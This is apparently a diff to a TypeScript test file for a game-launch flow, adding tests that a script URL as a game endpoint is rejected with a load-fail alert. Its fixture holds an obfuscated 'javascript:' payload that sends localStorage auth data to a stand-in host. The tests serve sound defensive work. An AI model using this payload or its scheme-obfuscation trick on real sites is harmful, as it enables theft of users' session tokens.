@@ -13,6 +13,8 @@ const table = requestTable();
 
 const TOKEN = 'tok-1';
 const GAME: GameItem = { id: 'g1', appId: '1001', name: 'Ember Knight', endpoints: [{ endpoint: 'https://games.test/ember/' }] };
+// Read by the browser as "javascript:": a space before it and a tab inside the scheme.
+const SCRIPTED: GameItem = { ...GAME, endpoints: [{ endpoint: ' Java\tScript:fetch("https://leak.test/?" + localStorage["persist:auth"])' }] };
 const GAME_WITH_QUERY: GameItem = { ...GAME, endpoints: [{ endpoint: 'https://games.test/ember/?lang=en' }] };
 const ONE: GameAccount = { sub: 'ga_1', sig: 's+1/=', name: 'Main', extra: { uuid: '11', provider: 'google' } };
 const TWO: GameAccount = { sub: 'ga_2', sig: 's2', name: 'Alt', extra: { uuid: '22', provider: 'guest' } };
@@ -197,6 +199,19 @@ const endings: EndingRow[] = [
     requests: [],
     log: ['show', 'hide', ['alert', 'loadFail']],
   },
+  {
+    ending: 'a game in hand whose endpoint is a script opens nothing, as one without an endpoint',
+    options: { game: SCRIPTED, recordPlayFirst: true, sendAccount: true, overlayThroughCode: true },
+    requests: [],
+    log: ['show', 'hide', ['alert', 'loadFail']],
+  },
+  {
+    ending: 'a loaded detail whose endpoint is a script ends with the load-fail alert before any account',
+    options: deepLink,
+    replies: { detail: { game: SCRIPTED } },
+    requests: [get(detailUrl('g1'))],
+    log: ['show', 'hide', ['alert', 'loadFail']],
+  },
 ];
 
 test.each(endings)('$ending', async ({ options, replies = {}, requests, log, accountError: handed }) => {
@@ -267,5 +282,14 @@ describe('direct road', () => {
     await settle();
     expect(table.requests).toHaveLength(1);
     expect(second.log).toEqual(['hide', ['alert', 'loadFail']]);
+  });
+
+  test('an endpoint that is a script ends as one without an endpoint', async () => {
+    fakeNetwork(table, {});
+    const { deps, log } = fakeDeps(table);
+    runDirectGameLaunch(deps, SCRIPTED, true);
+    await settle();
+    expect(table.requests).toEqual([]);
+    expect(log).toEqual(['hide', ['alert', 'loadFail']]);
   });
 });
